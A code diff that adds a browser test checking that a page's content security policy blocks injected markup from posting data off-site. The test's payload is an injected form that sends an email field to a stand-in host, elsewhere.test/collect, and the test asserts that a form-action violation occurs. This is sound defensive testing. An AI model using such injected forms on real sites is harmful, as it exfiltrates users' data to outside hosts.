@@ -89,4 +89,30 @@ describe("the page's content security policy", { concurrency: true }, () => {
       await context.close();
     });
   }
+
+  it('keeps a form of owner markup from posting off-site and taking the app away', async () => {
+    const { page, context } = await openPage(suite.browser);
+    await page.goto(`${suite.server.url}/`);
+    await page.locator('page-home').waitFor();
+    const violation = page.evaluate(
+      () =>
+        new Promise<string>((resolve) =>
+          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), {
+            once: true,
+          }),
+        ),
+    );
+    await page.route('https://elsewhere.test/**', (route) => route.fulfill({ body: 'collected' }));
+    const navigatedAway = page.waitForURL((url) => url.hostname === 'elsewhere.test').then(() => 'the app was left');
+    await page.evaluate(() => {
+      const holder = document.createElement('div');
+      holder.innerHTML =
+        '<form action="https://elsewhere.test/collect" method="post"><input name="email" value="a@b.test"></form>';
+      document.body.append(holder);
+      holder.querySelector('form')!.requestSubmit();
+    });
+    assert.equal(await Promise.race([violation, navigatedAway]), 'form-action');
+    assert.equal(new URL(page.url()).origin, suite.server.url);
+    await context.close();
+  });
 });
